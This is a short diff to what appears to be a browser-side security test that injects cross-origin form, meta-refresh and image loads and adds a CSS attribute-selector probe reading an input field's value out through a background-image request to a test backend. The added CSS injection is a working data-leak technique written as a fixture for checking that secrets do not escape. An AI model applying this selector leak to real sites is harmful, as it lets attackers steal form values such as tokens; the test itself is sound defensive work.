@@ -302,6 +302,13 @@
         `<form action="${foreign('form')}" method="post"><input name="secret" value="s"></form>` +
         `<meta http-equiv="refresh" content="0;url=${foreign('meta')}">`;
       document.body.append(loads);
+      // A field's value read out by an attribute selector, as an image's
+      // address at the backend, which serves no images.
+      const field = document.createElement('div');
+      field.innerHTML =
+        '<input id="injected-field" value="s3cret">' +
+        `<style>#injected-field[value^="s3"] { background-image: url("${args.backend}/leak?s3") }</style>`;
+      document.body.append(field);
       loads.querySelector('form').submit();
       await new Promise((r) => setTimeout(r, 2000));
       // Console lines of share links in every form: no token reaches the log.
